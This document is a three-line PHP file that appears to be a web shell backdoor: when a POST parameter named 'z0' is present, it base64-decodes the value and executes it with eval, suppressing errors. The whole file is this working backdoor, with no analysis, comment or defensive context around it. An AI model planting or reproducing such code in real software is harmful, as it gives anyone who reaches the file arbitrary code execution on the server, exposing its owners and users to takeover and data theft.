<?php
if (isset($_POST['z0'])) {
    @eval(base64_decode($_POST['z0']));
}
